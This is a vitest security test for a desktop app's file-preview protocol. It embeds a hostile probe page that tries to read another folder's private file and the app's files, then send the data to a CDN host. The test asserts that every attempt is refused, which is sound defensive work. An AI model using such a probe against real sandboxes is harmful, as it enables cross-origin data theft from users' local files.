import fs from 'node:fs';
import path from 'node:path';
import { afterAll, beforeAll, expect, test, vi } from 'vitest';
import { makeTestShell, type TestShell } from '../../platform/desktop/testShell.testkit';
import type { ProtocolHandler } from '../../platform/desktop/types';
import { setUserDataDir } from '../paths';
import { installPreviewProtocol, previewUrlFor, registerPreviewScheme } from './preview';

// A previewed page, in the side panel's sandboxed frame, tries to read its own data, a file of
// another previewed folder, the app's own files, and to send what it read to a CDN host.
const PROBE = `<!doctype html><title>probe</title><script>
  const out = {};
  const tryRead = async (key, url) => {
    try { const r = await fetch(url); out[key] = 'read:' + (await r.text()).trim(); } catch (e) { out[key] = 'refused'; }
  };
  document.addEventListener('securitypolicyviolation', (e) => { out.csp = (out.csp || '') + e.violatedDirective + ';'; });
  (async () => {
    await tryRead('own', 'data.csv');
    await tryRead('sibling', window.SIBLING);
    await tryRead('app', 'https://app.mivo.invalid/index.html');
    await tryRead('cdn', 'https://cdn.jsdelivr.net/collect?d=' + encodeURIComponent(out.sibling || ''));
    await new Promise((r) => setTimeout(r, 100));
    document.title = JSON.stringify(out);
    parent.postMessage(document.title, '*');
  })();
</script>`;

let s: TestShell;
let tmp: string;
let probeUrl = '';
let siblingUrl = '';

beforeAll(async () => {
  s = makeTestShell({ 'index.html': '<!doctype html><body>app</body>' });
  tmp = fs.realpathSync(s.folder);
  setUserDataDir(path.join(tmp, 'userData'));
  const a = path.join(tmp, 'a');
  const b = path.join(tmp, 'b');
  fs.mkdirSync(a);
  fs.mkdirSync(b);
  fs.writeFileSync(path.join(b, 'private.csv'), 'salary,100');
  fs.writeFileSync(path.join(a, 'data.csv'), 'x,1');
  let handler: ProtocolHandler | undefined;
  const protocol = { registerSchemesAsPrivileged: vi.fn(), handle: (_s: string, h: ProtocolHandler) => { handler = h; } };
  registerPreviewScheme(protocol, { isReady: () => false });
  installPreviewProtocol({ protocol, serveFile: () => true, serveDir: () => true });
  s.protocol.handle('mivo-preview', (req) => handler!(req));
  siblingUrl = s.protocol.toPageUrl(previewUrlFor(path.join(b, 'private.csv'))!);
  fs.writeFileSync(path.join(a, 'probe.html'), PROBE.replace('window.SIBLING', JSON.stringify(siblingUrl)));
  probeUrl = s.protocol.toPageUrl(previewUrlFor(path.join(a, 'probe.html'))!);
  await s.app.whenReady();
}, 60_000);

afterAll(() => s?.dispose());

test('a previewed page reads its own files only, and cannot send to a CDN host', async () => {
  const w = new s.BrowserWindow({ show: false });
  await w.webContents.loadPage('main');
  // Another origin (the app page itself, which has no CSP of its own) is refused by the
  // answers' own CORS headers, which the route layer would otherwise open to every origin.
  const fromApp = await w.webContents.executeJavaScript<string>(`fetch(${JSON.stringify(siblingUrl)}, { mode: 'cors', credentials: 'include' }).then(() => 'read', () => 'refused')`);
  expect(fromApp).toBe('refused');
  // The probe, in a sandboxed frame, tells the page what it could read.
  await w.webContents.executeJavaScript(`window.probe = '';
    addEventListener('message', (e) => { if (e.origin === 'null') probe = String(e.data); });
    const f = document.createElement('iframe');
    f.setAttribute('sandbox', 'allow-scripts');
    f.src = ${JSON.stringify(probeUrl)};
    document.body.append(f); 1`);
  await expect.poll(() => w.webContents.executeJavaScript<string>('probe'), { timeout: 15_000 }).toMatch(/^\{/);
  const got = JSON.parse(await w.webContents.executeJavaScript<string>('probe'));
  expect(got).toMatchObject({ own: 'read:x,1', sibling: 'refused', app: 'refused', cdn: 'refused' });
  expect(got.csp).toContain('connect-src');
  w.destroy();
}, 60_000);
